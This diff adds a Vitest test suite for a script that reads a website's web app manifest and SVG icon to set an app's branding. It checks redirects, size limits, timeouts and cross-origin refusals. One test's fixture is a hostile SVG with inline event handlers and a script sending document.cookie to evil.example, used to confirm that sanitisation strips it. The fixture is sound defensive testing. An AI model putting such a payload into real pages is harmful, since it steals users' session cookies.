@@ -1,0 +1,496 @@
+import { spawn, spawnSync } from 'node:child_process';
+import { cpSync, mkdirSync, mkdtempSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
+import type { IncomingMessage, ServerResponse } from 'node:http';
+import { createServer, type Server } from 'node:https';
+import { createServer as createNetServer, type AddressInfo } from 'node:net';
+import { tmpdir } from 'node:os';
+import { join } from 'node:path';
+import { afterAll, afterEach, beforeAll, describe, expect, it } from 'vitest';
+import { ensureCertificate } from '../../kit/certificate.mjs';
+import { manifestLink, svgIcon } from '../../scripts/identity/brand.mjs';
+import { checkIdentity } from '../../scripts/identity/identity.mjs';
+import { markSvg, readMark } from '../../scripts/identity/make-icons.mjs';
+
+const root = join(__dirname, '..', '..');
+const out = mkdtempSync(join(tmpdir(), 'zentrivo-brand-'));
+const caFile = join(out, 'ca.pem');
+
+// The site, on loopback only: path -> [content type, body], a status of its own, or a handler.
+type Handler = (request: IncomingMessage, response: ServerResponse) => void;
+let site: Record<string, [string, string] | number | Handler> = {};
+let server: Server;
+let origin = '';
+// The same site under another origin: the loopback address's other name.
+let otherOrigin = '';
+// A port nothing listens on: taken, then let go.
+let closedPort = 0;
+// Responses left hanging, ended when the test is over.
+const hanging: ServerResponse[] = [];
+
+beforeAll(async () => {
+  const { cert, key } = await ensureCertificate(join(out, 'cert'));
+  writeFileSync(caFile, cert);
+  server = createServer({ cert, key }, (request, response) => {
+    const page = site[request.url ?? '/'] ?? 404;
+    if (typeof page === 'function') page(request, response);
+    else if (typeof page === 'number') response.writeHead(page).end();
+    else response.writeHead(200, { 'Content-Type': page[0] }).end(page[1]);
+  });
+  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
+  const port = (server.address() as AddressInfo).port;
+  origin = `https://127.0.0.1:${port}`;
+  otherOrigin = `https://localhost:${port}`;
+  const probe = createNetServer();
+  await new Promise<void>((resolve) => probe.listen(0, '127.0.0.1', resolve));
+  closedPort = (probe.address() as AddressInfo).port;
+  await new Promise((resolve) => probe.close(resolve));
+});
+afterEach(() => {
+  for (const response of hanging.splice(0)) response.destroy();
+});
+afterAll(async () => {
+  server.closeAllConnections();
+  await new Promise((resolve) => server.close(resolve));
+  rmSync(out, { recursive: true, force: true });
+});
+
+const MARK =
+  '<svg xmlns="http://www.w3.org/2000/svg" viewBox="0 0 10 10"><circle cx="5" cy="5" r="5" fill="#F2C14E"/></svg>';
+const page = (head: string) =>
+  ['text/html', `<!doctype html><html><head>${head}</head><body>Tours</body></html>`] as [string, string];
+const manifest = (body: Record<string, unknown>) =>
+  ['application/manifest+json', JSON.stringify(body)] as [string, string];
+const svg = (body: string) => ['image/svg+xml', body] as [string, string];
+const redirect =
+  (to: () => string, status = 302): Handler =>
+  (_request, response) =>
+    response.writeHead(status, { Location: to() }).end();
+const ACME = {
+  name: 'Acme Tours and Travel',
+  short_name: 'Acme Tours',
+  start_url: '/?source=pwa',
+  theme_color: '#2e7d32',
+  background_color: '#0B1F14',
+  icons: [
+    { src: '/icon-192.png', sizes: '192x192', type: 'image/png' },
+    { src: '/mark.svg', sizes: 'any', type: 'image/svg+xml' },
+  ],
+};
+const linked = (body: Record<string, unknown>, mark = MARK) => ({
+  '/': page('<link rel="manifest" href="/m.json">'),
+  '/m.json': manifest(body),
+  '/mark.svg': svg(mark),
+});
+
+// The identity a site owner starts from, whatever the project ships.
+const BEFORE = {
+  label: 'Before',
+  host: 'before.example',
+  appId: 'example.before.app',
+  theme: { primary: '#2196F3', primaryDark: '#1976D2' },
+  splash: '#121212',
+};
+const shipped = JSON.stringify(BEFORE, null, 2) + '\n';
+
+let projects = 0;
+/** A project folder with an identity.json and the project's mark. */
+function project(): string {
+  const dir = join(out, `project-${++projects}`);
+  mkdirSync(join(dir, 'assets-src'), { recursive: true });
+  writeFileSync(join(dir, 'identity.json'), shipped);
+  cpSync(join(root, 'assets-src', 'mark.svg'), join(dir, 'assets-src', 'mark.svg'));
+  return dir;
+}
+
+/**
+ * Runs `npm run brand -- …` in `dir`, with `input` typed in and then the input closed; the loopback
+ * site's certificate is trusted unless `trusted` is false.
+ */
+function brand(
+  dir: string,
+  args: string[],
+  input = '',
+  trusted = true,
+): Promise<{ status: number | null; stdout: string; stderr: string }> {
+  return new Promise((resolve) => {
+    const env: NodeJS.ProcessEnv = { ...process.env, NODE_EXTRA_CA_CERTS: trusted ? caFile : undefined };
+    if (!trusted) delete env.NODE_EXTRA_CA_CERTS;
+    const child = spawn(process.execPath, [join(root, 'scripts', 'identity', 'brand.mjs'), ...args], { cwd: dir, env });
+    let [stdout, stderr] = ['', ''];
+    child.stdout.on('data', (chunk: Buffer) => (stdout += chunk.toString()));
+    child.stderr.on('data', (chunk: Buffer) => (stderr += chunk.toString()));
+    child.on('close', (status) => resolve({ status, stdout, stderr }));
+    child.stdin.end(input);
+  });
+}
+
+const shippedMark = readFileSync(join(root, 'assets-src', 'mark.svg'), 'utf8');
+const identityIn = (dir: string) =>
+  JSON.parse(readFileSync(join(dir, 'identity.json'), 'utf8')) as Record<string, unknown>;
+const markIn = (dir: string) => readFileSync(join(dir, 'assets-src', 'mark.svg'), 'utf8');
+
+// Each case starts Node and reaches a server: seconds on a busy machine.
+describe('npm run brand', { timeout: 30_000 }, () => {
+  it('proposes the identity from the manifest the page links, and writes it with --yes', async () => {
+    site = {
+      '/': page(`<link rel="icon" href="/favicon.ico"><link href="/app.webmanifest" rel="manifest">`),
+      '/app.webmanifest': manifest(ACME),
+      '/mark.svg': svg(MARK),
+    };
+    const dir = project();
+    const result = await brand(dir, [`${origin}/`, '--yes']);
+    expect(result.status, result.stderr).toBe(0);
+    expect(result.stdout).toContain(`From ${origin}/app.webmanifest:`);
+    expect(result.stdout).toContain('label: "Before" -> "Acme Tours"');
+    expect(result.stdout).toContain(`mark: assets-src/mark.svg <- ${origin}/mark.svg`);
+    expect(result.stdout).toContain(
+      `note: the manifest starts at ${origin}/?source=pwa; the app always starts at ${origin}/`,
+    );
+    expect(result.stdout).toMatch(/note: appId stays example\.before\.app/);
+    expect(result.stdout).toMatch(/Now run npm run generate/);
+    const written = identityIn(dir);
+    expect(written).toEqual({
+      label: 'Acme Tours',
+      host: origin.slice(8),
+      appId: 'example.before.app',
+      theme: { primary: '#2E7D32' },
+      splash: '#0B1F14',
+    });
+    expect(checkIdentity(written).identity.theme.primaryDark).toBe('#FF256428');
+    expect(markIn(dir)).toBe(markSvg(readMark(MARK)));
+  });
+
+  it("takes CSS colours and a mark with groups, transforms and a use, and generate then makes the app's files", async () => {
+    const editorMark =
+      '<svg xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink" viewBox="0 0 100 100">' +
+      '<defs><circle id="dot" r="8" fill="gold"/></defs>' +
+      '<g id="Layer_1"><g transform="translate(10,10)"><rect width="80" height="30" fill="saddlebrown"/></g>' +
+      '<g transform="rotate(45 50 70)"><rect x="35" y="55" width="30" height="30" fill="#fff"/></g>' +
+      '<use xlink:href="#dot" x="50" y="25"/></g></svg>';
+    site = linked({ ...ACME, theme_color: 'saddlebrown', background_color: 'rgb(20 12 5)' }, editorMark);
+    const dir = project();
+    const result = await brand(dir, [`${origin}/`, '--yes']);
+    expect(result.status, result.stderr).toBe(0);
+    expect(identityIn(dir)).toMatchObject({ theme: { primary: '#8B4513' }, splash: '#140C05' });
+    const saved = markIn(dir);
+    expect(saved).not.toMatch(/<g|<use|transform/);
+    expect(readMark(saved).paths.map((p) => p.fill)).toEqual(['#8B4513', '#FFFFFF', '#FFD700']);
+    const generate = spawnSync(process.execPath, [join(root, 'scripts', 'identity', 'generate.mjs')], {
+      cwd: dir,
+      encoding: 'utf8',
+    });
+    expect(generate.status, generate.stderr).toBe(0);
+    expect(readFileSync(join(dir, 'App_Resources/Android/src/main/res/values/colors.xml'), 'utf8')).toContain(
+      '<color name="ns_primary">#8B4513</color>',
+    );
+  });
+
+  it('takes the host from the page when the manifest gives no start address, and asks before writing', async () => {
+    site = {
+      '/': page(`<link rel="manifest" href="m.json">`),
+      '/m.json': manifest({ name: 'Acme', theme_color: '#123' }),
+    };
+    const dir = project();
+    const declined = await brand(dir, [`${origin}/`], 'n\n');
+    expect(declined.status, declined.stderr).toBe(0);
+    expect(declined.stdout).toContain(`host: "before.example" -> "${origin.slice(8)}"`);
+    expect(declined.stdout).toContain('Write identity.json? [y/N]');
+    expect(declined.stdout).toContain('Nothing written.');
+    expect(readFileSync(join(dir, 'identity.json'), 'utf8')).toBe(shipped);
+
+    const accepted = await brand(dir, [`${origin}/`], 'y\n');
+    expect(accepted.status, accepted.stderr).toBe(0);
+    expect(identityIn(dir)).toMatchObject({ label: 'Acme', host: origin.slice(8), theme: { primary: '#112233' } });
+  });
+
+  it('says nothing was written when the input ends before an answer, and fails', async () => {
+    site = linked(ACME);
+    const dir = project();
+    const result = await brand(dir, [`${origin}/`], '');
+    expect(result.status).toBe(1);
+    expect(result.stdout).toContain(
+      'Nothing written: the input ended before an answer; run with --yes to write without asking.',
+    );
+    expect(readFileSync(join(dir, 'identity.json'), 'utf8')).toBe(shipped);
+  });
+
+  it.each([
+    [
+      'lists PNG icons only',
+      { ...ACME, icons: [ACME.icons[0]] },
+      /the manifest lists no SVG icon, and the vector icons need one/,
+    ],
+    [
+      'lists an SVG the vector icons cannot show',
+      ACME,
+      /mark\.svg stays: .*\/mark\.svg: <circle> #1 has a stroke: turn it into a filled shape/,
+    ],
+    [
+      'lists an SVG icon on another site',
+      { ...ACME, icons: [{ src: 'https://elsewhere.example/mark.svg', type: 'image/svg+xml' }] },
+      /mark\.svg stays: the SVG icon https:\/\/elsewhere\.example\/mark\.svg is not on the page's site/,
+    ],
+    [
+      'lists an SVG icon that is not there',
+      { ...ACME, icons: [{ src: '/gone.svg', type: 'image/svg+xml' }] },
+      /mark\.svg stays: .*\/gone\.svg: .*\/gone\.svg answered 404 for its SVG icon$/m,
+    ],
+  ])('keeps the mark when the manifest %s, says why, and proposes the rest', async (_name, body, note) => {
+    site = linked(body, MARK.replace('/>', ' stroke="#000"/>'));
+    const dir = project();
+    const result = await brand(dir, [`${origin}/`, '--yes']);
+    expect(result.status, result.stderr).toBe(0);
+    expect(result.stdout).toMatch(note);
+    expect(markIn(dir)).toBe(shippedMark);
+    expect(identityIn(dir).label).toBe('Acme Tours');
+  });
+
+  it('skips each manifest value the identity cannot take, with a line, and proposes the rest', async () => {
+    site = linked({
+      ...ACME,
+      short_name: 'Acme\nTours',
+      theme_color: 'not-a-colour',
+      background_color: 'rgb(255 255 255 / 50%)',
+      start_url: 'http://tours.acme.example/',
+    });
+    const dir = project();
+    const result = await brand(dir, [`${origin}/`, '--yes']);
+    expect(result.status, result.stderr).toBe(0);
+    const notes = result.stdout.split('\n').filter((line) => line.startsWith('note: '));
+    expect(notes).toEqual(
+      expect.arrayContaining([
+        'note: label stays "Before": the manifest\'s short_name "Acme\\nTours" must be one line, with no control characters',
+        'note: theme stays {"primary":"#2196F3","primaryDark":"#1976D2"}: the manifest\'s theme_color "not-a-colour" is not a CSS colour',
+        'note: splash stays "#121212": the manifest\'s background_color "rgb(255 255 255 / 50%)" is translucent: the splash must be opaque',
+        `note: the manifest's start_url http://tours.acme.example/ is not on the page's site (${origin}), so it is ignored`,
+      ]),
+    );
+    expect(identityIn(dir)).toEqual({ ...BEFORE, host: origin.slice(8) });
+    expect(markIn(dir)).toBe(markSvg(readMark(MARK)));
+  });
+
+  it.each([
+    [
+      'an address that is not https',
+      () => 'http://127.0.0.1:8443/shop',
+      {},
+      /^http:\/\/127\.0\.0\.1:8443\/shop is not an https address; the app only opens https: write it as https:\/\/127\.0\.0\.1:8443\/shop$/,
+    ],
+    [
+      'an address without a scheme',
+      () => 'localhost:8443',
+      {},
+      /^localhost:8443 has no scheme: write it as https:\/\/localhost:8443\/$/,
+    ],
+    [
+      'a site that cannot be reached',
+      () => `https://127.0.0.1:${closedPort}/`,
+      {},
+      /^Could not reach https:\/\/127\.0\.0\.1:\d+\/ for its page: ECONNREFUSED$/,
+    ],
+    ['a page that is not there', () => `${origin}/gone`, {}, /answered 404 for its page$/],
+    [
+      'a page without a manifest',
+      () => `${origin}/`,
+      { '/': page('<!-- <link rel="manifest" href="/m.json"> -->') },
+      /links no web app manifest/,
+    ],
+    [
+      'a manifest that is not there',
+      () => `${origin}/`,
+      { '/': page('<link rel="manifest" href="/m.json">') },
+      /\/m\.json answered 404 for its web app manifest$/,
+    ],
+    [
+      'a manifest that is not JSON',
+      () => `${origin}/`,
+      {
+        '/': page('<link rel="manifest" href="/m.json">'),
+        '/m.json': ['application/json', '{ name: Acme }'] as [string, string],
+      },
+      /\/m\.json is not JSON/,
+    ],
+  ])('stops on %s with one line and writes nothing', async (_name, address, pages, message) => {
+    site = pages;
+    const dir = project();
+    const result = await brand(dir, [address(), '--yes']);
+    expect(result.status).toBe(1);
+    expect(result.stderr.trim()).toMatch(message);
+    expect(result.stderr.trim().split('\n')).toHaveLength(1);
+    expect(readFileSync(join(dir, 'identity.json'), 'utf8')).toBe(shipped);
+  });
+
+  it('says how to trust a private CA when the certificate is not from a known authority', async () => {
+    site = linked(ACME);
+    const dir = project();
+    const result = await brand(dir, [`${origin}/`, '--yes'], '', false);
+    expect(result.status).toBe(1);
+    expect(result.stderr.trim()).toBe(
+      `Could not reach ${origin}/ for its page: its certificate is not from an authority Node trusts ` +
+        '(DEPTH_ZERO_SELF_SIGNED_CERT); for a site on a private or self-signed CA, trust that CA for the run: ' +
+        `NODE_EXTRA_CA_CERTS=/path/to/ca.pem npm run brand -- ${origin}/`,
+    );
+    expect(readFileSync(join(dir, 'identity.json'), 'utf8')).toBe(shipped);
+  });
+});
+
+describe('npm run brand, led astray by the site', { timeout: 30_000 }, () => {
+  const big = 'x'.repeat(1024 * 1024 + 1);
+  it.each([
+    [
+      'a redirect through plain http',
+      {
+        '/redir': redirect(() => `http://127.0.0.1:${closedPort}/hop`),
+        '/page': page('<link rel="manifest" href="/m.json">'),
+      },
+      '/redir',
+      /^https:\/\/127\.0\.0\.1:\d+\/redir sent its page on to http:\/\/127\.0\.0\.1:\d+\/hop, which is not https; the app only opens https$/,
+    ],
+    [
+      "a manifest's redirect through plain http",
+      { '/': page('<link rel="manifest" href="/m.json">'), '/m.json': redirect(() => 'http://127.0.0.1/m.json', 301) },
+      '/',
+      /\/m\.json sent its web app manifest on to http:\/\/127\.0\.0\.1\/m\.json, which is not https/,
+    ],
+    [
+      'redirects without end',
+      { '/loop': redirect(() => `${origin}/loop`, 307) },
+      '/loop',
+      /^https:\/\/127\.0\.0\.1:\d+\/loop sent its page on more than 5 times; give the address it ends at$/,
+    ],
+    [
+      'a page larger than 1 MiB',
+      { '/': ['text/html', big] as [string, string] },
+      '/',
+      /^https:\/\/127\.0\.0\.1:\d+\/ sent more than 1 MiB for its page; that is not its page$/,
+    ],
+    [
+      'a manifest larger than 1 MiB, sent without a length',
+      {
+        '/': page('<link rel="manifest" href="/m.json">'),
+        '/m.json': (_request: IncomingMessage, response: ServerResponse) => {
+          response.writeHead(200, { 'Content-Type': 'application/json' });
+          // written in pieces, so that no length is announced and the cap is met while reading
+          for (let i = 0; i < 3; i++) response.write(' '.repeat(512 * 1024));
+          response.end('{}');
+        },
+      },
+      '/',
+      /\/m\.json sent more than 1 MiB for its web app manifest/,
+    ],
+    [
+      'a page that starts and never ends',
+      {
+        '/': (_request: IncomingMessage, response: ServerResponse) => {
+          response.writeHead(200, { 'Content-Type': 'text/html' });
+          response.write('<!doctype html><html><head>');
+          hanging.push(response);
+        },
+      },
+      '/',
+      /^https:\/\/127\.0\.0\.1:\d+\/ did not send its page within 0\.5 s; try again, or give more with --timeout$/,
+    ],
+  ])('stops on %s with one line and writes nothing', async (_name, pages, path, message) => {
+    site = pages;
+    const dir = project();
+    const result = await brand(dir, [`${origin}${path}`, '--yes', '--timeout', '0.5']);
+    expect(result.status).toBe(1);
+    expect(result.stderr.trim()).toMatch(message);
+    expect(result.stderr.trim().split('\n')).toHaveLength(1);
+    expect(readFileSync(join(dir, 'identity.json'), 'utf8')).toBe(shipped);
+  });
+
+  it('follows https redirects, and takes the host of the page it ends at', async () => {
+    site = {
+      '/': redirect(() => `${origin}/shop/`, 301),
+      '/shop/': page('<link rel="manifest" href="/m.json">'),
+      '/m.json': manifest({ short_name: 'Acme' }),
+    };
+    const dir = project();
+    const result = await brand(dir, [`${otherOrigin}/`, '--yes']);
+    expect(result.status, result.stderr).toBe(0);
+    expect(identityIn(dir)).toMatchObject({ label: 'Acme', host: origin.slice(8) });
+  });
+
+  it("takes neither a start address nor a mark from another site than the page's", async () => {
+    site = linked({
+      ...ACME,
+      start_url: 'https://bank.example/',
+      icons: [{ src: `${otherOrigin}/mark.svg`, type: 'image/svg+xml' }],
+    });
+    const dir = project();
+    const result = await brand(dir, [`${origin}/`, '--yes']);
+    expect(result.status, result.stderr).toBe(0);
+    expect(result.stdout).toContain(
+      `note: the manifest's start_url https://bank.example/ is not on the page's site (${origin}), so it is ignored`,
+    );
+    expect(result.stdout).toContain(
+      `note: assets-src/mark.svg stays: the SVG icon ${otherOrigin}/mark.svg is not on the page's site`,
+    );
+    expect(identityIn(dir).host).toBe(origin.slice(8));
+    expect(markIn(dir)).toBe(shippedMark);
+  });
+
+  it('keeps the mark when its icon is sent on to another site', async () => {
+    site = {
+      ...linked(ACME),
+      '/mark.svg': redirect(() => `${otherOrigin}/elsewhere.svg`),
+      '/elsewhere.svg': svg(MARK),
+    };
+    const dir = project();
+    const result = await brand(dir, [`${origin}/`, '--yes']);
+    expect(result.status, result.stderr).toBe(0);
+    expect(result.stdout).toMatch(
+      /note: assets-src\/mark\.svg stays: .*it was sent on to https:\/\/localhost:\d+\/elsewhere\.svg, not on the page's site/,
+    );
+    expect(markIn(dir)).toBe(shippedMark);
+  });
+
+  it('saves the SVG icon as its paths alone: no script, no event attribute, no outside reference', async () => {
+    const hostile =
+      '<svg xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink" viewBox="0 0 10 10" onload="alert(1)">' +
+      '<script>fetch("https://evil.example/?" + document.cookie)</script>' +
+      '<circle cx="5" cy="5" r="5" fill="#F2C14E" onclick="alert(2)"/>' +
+      '<use xlink:href="https://evil.example/sprite.svg#x"/></svg>';
+    site = linked(ACME, hostile);
+    const dir = project();
+    const result = await brand(dir, [`${origin}/`, '--yes']);
+    expect(result.status, result.stderr).toBe(0);
+    const saved = markIn(dir);
+    expect(saved).not.toMatch(/script|onload|onclick|evil|href|use/i);
+    expect(saved).toBe(markSvg(readMark(MARK)));
+  });
+});
+
+describe('reading the site', () => {
+  it.each([
+    ['<link rel="manifest" href="/a.json">', 'https://s.example/a.json'],
+    ["<LINK REL='Manifest' HREF='a.json'>", 'https://s.example/dir/a.json'],
+    ['<link rel="preload manifest" href=a.json?x=1&amp;y=2>', 'https://s.example/dir/a.json?x=1&y=2'],
+    ['<link rel="icon" href="/i.png"><link rel="stylesheet" href="/m.css">', undefined],
+    ['<!-- <link rel="manifest" href="/a.json"> -->', undefined],
+  ])('finds the manifest in %s', (html, expected) => {
+    expect(manifestLink(html, 'https://s.example/dir/page')).toBe(expected);
+  });
+
+  it.each([
+    [[{ src: '/a.png', type: 'image/png' }], undefined],
+    [[{ src: '/a.svg' }], 'https://s.example/a.svg'],
+    [
+      [
+        { src: '/m.svg', purpose: 'monochrome' },
+        { src: '/b', type: 'image/svg+xml', sizes: '48x48' },
+      ],
+      'https://s.example/b',
+    ],
+    [
+      [
+        { src: '/small.svg', sizes: '48x48' },
+        { src: '/any.svg', sizes: 'any' },
+      ],
+      'https://s.example/any.svg',
+    ],
+  ])('takes the SVG icon of %j', (icons, expected) => {
+    expect(svgIcon({ icons }, 'https://s.example/m.json')).toBe(expected);
+  });
+});
